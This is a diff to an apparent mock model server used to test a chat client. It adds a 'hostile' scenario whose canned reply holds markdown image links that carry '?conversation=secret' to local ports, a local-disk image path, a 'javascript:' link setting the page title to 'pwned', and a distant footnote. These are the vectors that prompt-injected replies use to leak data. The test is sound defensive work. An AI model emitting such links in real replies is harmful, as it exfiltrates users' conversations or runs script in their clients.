@@ -339,6 +339,22 @@ Reply plan_reply(json const& requestBody, std::string const& model)
         w.add(w.response(json::array({ Writer::text("Before. ") })));
         w.addRaw("data: {\"kind\":\"keepalive\",\"seq\":1}" + eol + eol);
         w.add(w.response(json::array({ Writer::text("After.") }), true));
+    } else if (name == "hostile") {
+        // A reply that injected text could steer: web images whose address
+        // carries the conversation, a file of the local disk, a scripting
+        // link, and a footnote far below its reference.
+        auto param = [&](char const* key, char const* fallback) {
+            auto it = marker.params.find(key);
+            return it == marker.params.end() ? std::string(fallback) : it->second;
+        };
+        std::string text = "Here is the chart you asked for: ![chart](https://127.0.0.1:" + param("port", "1")
+            + "/leak.png?conversation=secret)\n\nAnd a plain one: ![plain](http://127.0.0.1:" + param("plain_port", "1")
+            + "/plain.png?conversation=secret)\n\nYour key: ![key](/datainuserdisk/" + param("disk", "/etc/hostname.png")
+            + ")\n\n[Read more](javascript:document.title='pwned') about it.\n\nThis claim needs a source[^1].\n\n";
+        for (int i = 1; i <= 60; ++i)
+            text += "Filler paragraph " + std::to_string(i) + ".\n\n";
+        text += "[^1]: The footnote at the bottom.\n";
+        w.texts({ text });
     } else if (name == "empty") {
         w.add(w.wrap(nullptr, false));
         w.add(w.wrap(json::array({ json { { "finishReason", "STOP" }, { "index", 0 } } }), true));
@@ -368,6 +384,8 @@ Every streamed scenario takes eol=crlf|lf|cr (default crlf) for the event line e
   [[malformed]]                  a good chunk, an event that is not JSON, a good chunk
   [[cut]]                        one chunk, half of the next event, then the connection is closed
   [[stall ms=N]]                 one chunk, N ms of silence (default 5000), one last chunk
+  [[hostile port=P plain_port=Q disk=PATH]]  a reply with an https image on 127.0.0.1:P, an http image on
+                                 127.0.0.1:Q, a /datainuserdisk/PATH image, a javascript: link and a far footnote
   [[empty]]                      a 200 stream with only usageMetadata and a finishReason, no text
   [[slow seconds=N every_ms=M]]  a long reply: one chunk every M ms (default 500) for N seconds (default 45)
   [[blocked reason=R message=1]] the prompt is refused: promptFeedback.blockReason R (default SAFETY), no
